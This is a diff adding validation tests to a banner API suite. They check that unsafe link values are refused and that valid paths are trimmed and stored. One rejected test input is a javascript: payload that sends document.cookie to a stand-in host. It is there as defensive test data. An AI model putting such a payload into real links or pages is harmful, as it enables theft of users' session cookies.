@@ -136,6 +136,44 @@ describe('banners', () => {
     await assertProblema(await chamar('/api/Banner/99', { method: 'DELETE' }), 404);
   });
 
+  // The site and the apps open the link: an internal one is a site path, an external one a web address.
+  for (const [tipo, url] of /** @type {const} */ ([
+    ['1', 'javascript:fetch("//x.example/"+document.cookie)'],
+    ['1', 'https://user:senha@example.ao/x'],
+    ['1', '/loja'],
+    ['0', 'javascript:alert(1)'],
+    ['0', '//x.example/loja'],
+    ['0', 'https://x.example/loja'],
+  ])) {
+    it(`refuses the ${tipo === '1' ? 'external' : 'internal'} link "${url}", naming the field`, async () => {
+      for (const [path, method] of /** @type {const} */ ([
+        ['/api/Banner/Create', 'POST'],
+        ['/api/Banner', 'PUT'],
+      ])) {
+        const res = await chamar(path, {
+          method,
+          form: formBanner({ 'Url.TipoLink': tipo, 'Url.Url': url }),
+        });
+        assert.equal(res.status, 400, path);
+        assert.ok((await res.json()).errors['Url.Url'], path);
+      }
+      const guardado = (await lerJson('/api/Banner')).find((/** @type {any} */ b) => b.id === 2);
+      assert.equal(guardado.url.url, 'https://bilhetes.corvela.ao');
+    });
+  }
+
+  it('keeps an internal path and an external address, trimmed', async () => {
+    await lerJson('/api/Banner', {
+      method: 'PUT',
+      form: formBanner({ 'Url.TipoLink': '0', 'Url.Url': ' /loja ' }),
+    });
+    const interno = (await lerJson('/api/Banner')).find((/** @type {any} */ b) => b.id === 2);
+    assert.deepEqual(interno.url, { tipoLink: 0, titulo: 'Saiba mais', url: '/loja' });
+    await lerJson('/api/Banner', { method: 'PUT', form: formBanner() });
+    const externo = (await lerJson('/api/Banner')).find((/** @type {any} */ b) => b.id === 2);
+    assert.equal(externo.url.url, 'https://x.ao');
+  });
+
   it('deletes a banner with its pictures', async () => {
     assert.equal((await chamar('/api/Banner/5', { method: 'DELETE' })).status, 204);
     assert.deepEqual(
